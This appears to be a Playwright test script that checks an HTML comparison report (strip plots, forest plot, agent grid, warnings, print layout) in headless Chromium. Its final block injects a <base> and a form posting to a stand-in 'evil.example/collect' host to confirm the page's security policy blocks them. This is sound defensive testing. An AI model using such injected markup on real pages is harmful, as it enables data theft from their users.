// Opens a picture metrics-compare wrote (--html) in Debian's Chromium, headless, from file:// with every
// request but the page's own refused, and checks what a reader relies on:
//  - nothing is fetched, and no script error or warning reaches the console;
//  - every plot is drawn: each metric's strip has one visible point per cycle of each side, counted from
//    the reports themselves, and a median bar per side; with two sides the forest plot has one row per
//    metric, its verdict in words as metrics-compare --json gives it, on a log-ratio axis labelled in
//    percent; the agent grid has a cell per
//    agent, metric and side, and a frame per suspect;
//  - the warnings come first, the reports are named, every plot has a text alternative;
//  - a screenshot is not blank, and printing keeps every plot within the page;
//  - a <base> or a form put in the page after it is drawn changes nothing and sends nothing.
//
// node check_picture.mjs --modules DIR --html FILE --json FILE --baseline REPORT... [--candidate REPORT...]
//                        [--screenshot FILE.png]
// --modules: npm/node_modules (playwright-core); --json: the same comparison as metrics-compare --json.
// Run it under `unshare -n` too: the page must open the same without any network.

import fs from 'node:fs';
import path from 'node:path';
import zlib from 'node:zlib';
import { checks, openPicture, shown } from './page_in_chromium.mjs';

function parseArguments(argv) {
  const options = { baseline: [], candidate: [] };
  let list = null;
  for (let i = 0; i < argv.length; ++i) {
    const argument = argv[i];
    if (argument === '--baseline' || argument === '--candidate') {
      list = options[argument.slice(2)];
    } else if (['--modules', '--html', '--json', '--screenshot'].includes(argument)) {
      options[argument.slice(2)] = argv[++i];
      list = null;
    } else if (list) {
      list.push(argument);
    } else {
      throw new Error(`unexpected argument ${argument}`);
    }
  }
  for (const required of ['modules', 'html', 'json']) {
    if (!options[required]) throw new Error(`--${required} is required`);
  }
  if (options.baseline.length === 0) throw new Error('--baseline needs at least one report');
  return options;
}

// Cycles with a time, per metric, over a side's reports: what each strip must show. A time of zero
// (nothing was timed) has no logarithm, and the comparison leaves it out.
function cyclesOf(reports) {
  const cycles = new Map();
  for (const file of reports) {
    const report = JSON.parse(fs.readFileSync(file, 'utf8'));
    for (const metric of report.metrics) {
      const timed = metric.cycleSeconds.filter((seconds) => typeof seconds === 'number' && seconds > 0).length;
      cycles.set(metric.name, (cycles.get(metric.name) ?? 0) + timed);
    }
  }
  return cycles;
}

// The pixels of a PNG as Playwright writes it (8 bits a channel, RGB or RGBA, not interlaced).
function decodePng(buffer) {
  let offset = 8;
  let width = 0;
  let height = 0;
  let channels = 0;
  const data = [];
  while (offset < buffer.length) {
    const length = buffer.readUInt32BE(offset);
    const type = buffer.toString('latin1', offset + 4, offset + 8);
    const body = buffer.subarray(offset + 8, offset + 8 + length);
    if (type === 'IHDR') {
      width = body.readUInt32BE(0);
      height = body.readUInt32BE(4);
      if (body[8] !== 8 || body[12] !== 0) throw new Error('unexpected PNG depth or interlacing');
      channels = { 2: 3, 6: 4 }[body[9]];
      if (!channels) throw new Error(`unexpected PNG colour type ${body[9]}`);
    } else if (type === 'IDAT') {
      data.push(body);
    }
    offset += 12 + length;
  }
  const raw = zlib.inflateSync(Buffer.concat(data));
  const stride = width * channels;
  const pixels = Buffer.alloc(stride * height);
  for (let y = 0; y < height; ++y) {
    const filter = raw[y * (stride + 1)];
    const line = raw.subarray(y * (stride + 1) + 1, (y + 1) * (stride + 1));
    for (let x = 0; x < stride; ++x) {
      const left = x >= channels ? pixels[y * stride + x - channels] : 0;
      const up = y > 0 ? pixels[(y - 1) * stride + x] : 0;
      const upLeft = x >= channels && y > 0 ? pixels[(y - 1) * stride + x - channels] : 0;
      let predicted = 0;
      if (filter === 1) predicted = left;
      else if (filter === 2) predicted = up;
      else if (filter === 3) predicted = (left + up) >> 1;
      else if (filter === 4) {
        const p = left + up - upLeft;
        const [pa, pb, pc] = [Math.abs(p - left), Math.abs(p - up), Math.abs(p - upLeft)];
        predicted = pa <= pb && pa <= pc ? left : pb <= pc ? up : upLeft;
      }
      pixels[y * stride + x] = (line[x] + predicted) & 0xff;
    }
  }
  return { width, height, channels, pixels };
}

// The share of pixels that are not near white, and how many distinct colours there are.
function inkOf(png) {
  const { width, height, channels, pixels } = decodePng(png);
  let inked = 0;
  const colours = new Set();
  for (let i = 0; i < width * height; ++i) {
    const [r, g, b] = [pixels[i * channels], pixels[i * channels + 1], pixels[i * channels + 2]];
    if (r < 235 || g < 235 || b < 235) ++inked;
    colours.add((r << 16) | (g << 8) | b);
  }
  return { share: inked / (width * height), colours: colours.size };
}

const options = parseArguments(process.argv.slice(2));
const comparison = JSON.parse(fs.readFileSync(options.json, 'utf8'));
const twoSides = options.candidate.length > 0;
const sides = twoSides
  ? [['baseline', cyclesOf(options.baseline)], ['candidate', cyclesOf(options.candidate)]]
  : [['runs', cyclesOf(options.baseline)]];
const metricNames = [...new Set(sides.flatMap(([, cycles]) => [...cycles.keys()]))];

const { check, finish } = checks();

const { page, profile, checkQuiet, close } = await openPicture(options.modules, options.html, check);
try {

  // Per metric: its strip, a visible point per cycle of each side, a median bar per side with cycles.
  const strips = (await page.evaluate(() => Array.from(document.querySelectorAll('figure[data-metric]'), (figure) => {
    const frame = figure.querySelector('svg')?.getBoundingClientRect();
    const points = Array.from(figure.querySelectorAll('g.cycles_marks > path'), (point) => {
      const box = point.getBoundingClientRect();
      const style = getComputedStyle(point);
      const inside = frame && box.left >= frame.left && box.right <= frame.right && box.top >= frame.top &&
                     box.bottom <= frame.bottom;
      const seen = box.width > 0 && box.height > 0 && inside && Number(style.opacity) > 0 &&
                   Number(style.fillOpacity) > 0 && style.fill !== 'none' && style.visibility !== 'hidden';
      return { label: point.getAttribute('aria-label') ?? '', seen };
    });
    const medians = figure.querySelectorAll('g.median_marks > path').length;
    return { metric: figure.dataset.metric, points, medians };
  }))).map((strip) => ({ ...strip, metric: shown(strip.metric) }));
  check(strips.length === metricNames.length, `one strip per metric (${strips.length} of ${metricNames.length})`);
  for (const name of metricNames) {
    const strip = strips.find((s) => s.metric === shown(name));
    if (!strip) {
      check(false, `${name} has its strip`);
      continue;
    }
    let sidesWithCycles = 0;
    for (const [side, cycles] of sides) {
      const expected = cycles.get(name) ?? 0;
      sidesWithCycles += expected > 0 ? 1 : 0;
      const points = strip.points.filter((point) => point.label.startsWith(`${side}, `));
      const seen = points.filter((point) => point.seen).length;
      check(points.length === expected && seen === expected,
            `${name}: ${side} has ${expected} cycles and ${points.length} points, ${seen} of them visible`);
    }
    check(strip.points.length === sides.reduce((sum, [, cycles]) => sum + (cycles.get(name) ?? 0), 0),
          `${name}: no point without a side`);
    check(strip.medians === sidesWithCycles, `${name}: a median bar for each side with cycles (${sidesWithCycles})`);
  }

  // The forest plot: one row per metric, the verdict in words beside it, a point per metric compared.
  const forest = await page.evaluate(() => {
    const figure = document.getElementById('figure-forest');
    if (!figure) return null;
    return {
      verdicts: Array.from(figure.querySelectorAll('g.verdicts_marks > text'), (text) => text.textContent),
      rows: Array.from(figure.querySelectorAll('g.role-axis text'), (text) => text.textContent),
      estimates: figure.querySelectorAll('g.estimate_marks > path').length,
    };
  });
  if (twoSides) {
    check(forest !== null, 'the forest plot is there');
    const expected = comparison.metrics.map((metric) => metric.verdict.replace('-', ' '));
    const words = (forest?.verdicts ?? []).map((text) => text.split(':')[0]);
    check(words.length === comparison.metrics.length,
          `the forest plot has one row per metric (${words.length} of ${comparison.metrics.length})`);
    check(JSON.stringify(words) === JSON.stringify(expected),
          `each row's verdict in words is metrics-compare's (${words.join(', ')})`);
    for (const metric of comparison.metrics) {
      check((forest?.rows ?? []).map(shown).includes(shown(metric.name)), `the forest plot has a row labelled ${metric.name}`);
    }
    check(forest?.estimates === comparison.metrics.filter((metric) => metric.compared).length,
          'a change estimate for each metric compared');
    // The change axis is of log ratios labelled in percent: each label is a percentage, and where it
    // stands is linear in ln(1 + percent / 100), so that the labels read what the scale does.
    const ticks = await page.evaluate(() => Array.from(
        document.querySelectorAll('#figure-forest g.role-axis text'), (text) => {
          const box = text.getBoundingClientRect();
          return { text: text.textContent, x: box.left + box.width / 2 };
        }).filter((tick) => / %$/.test(tick.text)));
    const placed = ticks.map((tick) => [Math.log1p(Number(tick.text.replace('\u2212', '-').replace(' %', '')) / 100),
                                        tick.x]);
    check(placed.length >= 3 && placed.every(([at]) => Number.isFinite(at)),
          `the change axis has three or more labels in percent (${ticks.map((tick) => tick.text).join(', ')})`);
    if (placed.length >= 3) {
      const [[a0, x0], [a1, x1]] = [placed[0], placed[placed.length - 1]];
      const off = placed.map(([at, x]) => Math.abs(x0 + (at - a0) * (x1 - x0) / (a1 - a0) - x));
      check(Math.max(...off) <= 2, `the change axis is linear in the log ratio (labels up to ${Math.max(...off)} px off)`);
    }
  } else {
    check(forest === null, 'no forest plot for one side');
  }

  // The agent grid: a cell for each agent of each metric on each side, a frame for each suspect.
  const grid = await page.evaluate(() => {
    const figure = document.getElementById('figure-agents');
    if (!figure) return null;
    // One side's cells, or each side's under its own name.
    const cells = Array.from(figure.querySelectorAll(
        'g.cell_marks > path, g.baseline_cell_marks > path, g.candidate_cell_marks > path'));
    return {
      cells: cells.length,
      framed: cells.filter((cell) => Number(cell.getAttribute('stroke-width') ?? 0) > 0).length,
      labelledSuspects: cells.filter((cell) => (cell.getAttribute('aria-label') ?? '').endsWith('a suspect')).length,
    };
  });
  const agentCells = comparison.metrics.reduce((sum, metric) => sum + metric.agents.length, 0) * sides.length;
  const suspects = comparison.metrics.reduce((sum, metric) => sum + metric.suspects.length, 0);
  if (agentCells === 0) {
    check(grid === null, 'no agent grid where no agent correlated');
  } else {
    check(grid?.cells === agentCells, `the agent grid has a cell per agent, metric and side (${grid?.cells} of ${agentCells})`);
    check(grid?.framed === suspects && grid?.labelledSuspects === suspects,
          `each of the ${suspects} suspects is framed and says so (${grid?.framed} framed, ${grid?.labelledSuspects} labelled)`);
  }

  // Words first: the warnings before any plot, the reports named, a text alternative for every plot.
  const page_ = await page.evaluate(() => {
    const warnings = document.getElementById('warnings');
    const firstFigure = document.querySelector('figure');
    return {
      warningsFirst: Boolean(warnings && firstFigure &&
                             (warnings.compareDocumentPosition(firstFigure) & Node.DOCUMENT_POSITION_FOLLOWING)),
      warningsText: warnings?.textContent ?? '',
      comparedText: document.getElementById('compared')?.textContent ?? '',
      unlabelled: Array.from(document.querySelectorAll('.plot')).filter(
        // role "img" as written; Vega makes it a "graphics-document" whose marks are labelled too.
        (plot) => !['img', 'graphics-document'].includes(plot.getAttribute('role')) ||
                  !(plot.getAttribute('aria-label') ?? '').trim()).length,
      uncaptioned: Array.from(document.querySelectorAll('figure')).filter((figure) => !figure.querySelector('figcaption')).length,
      title: document.title,
    };
  });
  check(page_.warningsFirst, 'the warnings come before the plots');
  for (const warning of comparison.warnings) {
    check(shown(page_.warningsText).includes(shown(warning.code)) && shown(page_.warningsText).includes(shown(warning.message)),
          `warning ${warning.code} is there in words`);
  }
  // Every report named as metrics-compare names it (the sources of its --json document).
  for (const source of [...comparison.sides.baseline.sources, ...(comparison.sides.candidate?.sources ?? [])]) {
    check(shown(page_.comparedText).includes(shown(source)), `the header names ${source}`);
  }
  check(page_.unlabelled === 0 && page_.uncaptioned === 0, 'every plot has a text alternative and a caption');
  check(page_.title.length > 0, 'the page has a title');

  // Not blank: ink and colours on the page, and in the first plot on its own (an empty one has neither;
  // what is drawn in it is counted above).
  const whole = inkOf(await page.screenshot({ fullPage: true }));
  check(whole.share > 0.01 && whole.colours > 64,
        `the screenshot is not blank (${(whole.share * 100).toFixed(1)} % inked, ${whole.colours} colours)`);
  const firstPlot = inkOf(await page.locator('.plot').first().screenshot());
  check(firstPlot.share > 0.01 && firstPlot.colours > 16,
        `the first plot is not blank (${(firstPlot.share * 100).toFixed(1)} % inked, ${firstPlot.colours} colours)`);
  if (options.screenshot) {
    // For README: the forest plot and the first strips (one side: the strips).
    const top = await page.evaluate(() => {
      const start = document.getElementById('figure-forest') ?? document.getElementById('metrics');
      return start.getBoundingClientRect().top + window.scrollY;
    });
    await page.screenshot({ path: options.screenshot, fullPage: true, clip: { x: 0, y: top, width: 1300, height: 1300 } });
  }

  // Printed on A4 (about 720 CSS pixels wide), the tables open and every plot fits the page.
  await page.setViewportSize({ width: 720, height: 1000 });
  await page.emulateMedia({ media: 'print' });
  await page.evaluate(() => window.dispatchEvent(new Event('beforeprint')));
  const printed = await page.evaluate(() => ({
    closed: Array.from(document.querySelectorAll('details')).filter((details) => !details.open).length,
    tables: Array.from(document.querySelectorAll('table'), (table) => table.getBoundingClientRect().right <=
                       document.documentElement.clientWidth + 1),
    plots: Array.from(document.querySelectorAll('.plot svg'), (svg) => {
      const box = svg.getBoundingClientRect();
      return box.width > 0 && box.height > 0 && box.right <= document.documentElement.clientWidth + 1;
    }),
  }));
  check(printed.closed === 0, 'printing opens every table');
  check(printed.tables.every(Boolean), `printed, every table fits the page (${printed.tables.filter(Boolean).length} of ${printed.tables.length})`);
  check(printed.plots.length > 0 && printed.plots.every(Boolean), `printed, every plot shows within the page (${printed.plots.length})`);
  await page.pdf({ path: path.join(profile, 'printed.pdf'), format: 'A4' });

  checkQuiet();

  // Markup slipped past the escaping can neither move the page's base nor send a form: the policy's
  // base-uri and form-action, which default-src does not cover (each refusal is reported, after the
  // console was checked).
  const held = await page.evaluate(async () => {
    const before = document.baseURI;
    const base = document.createElement('base');
    base.href = 'https://evil.example/';
    document.head.append(base);
    const refused = new Promise((resolve) => {
      document.addEventListener('securitypolicyviolation', (event) => {
        if (event.effectiveDirective === 'form-action') resolve(true);
      });
      setTimeout(() => resolve(false), 5000);
    });
    const form = document.createElement('form');
    form.action = 'https://evil.example/collect';
    form.method = 'post';
    document.body.append(form);
    form.submit();
    return { base: document.baseURI === before, form: await refused, still: location.href };
  });
  check(held.base, 'a <base> put in the page moves nothing (base-uri)');
  check(held.form, 'a form put in the page sends nothing (form-action)');
} finally {
  await close();
}

finish(options.html);
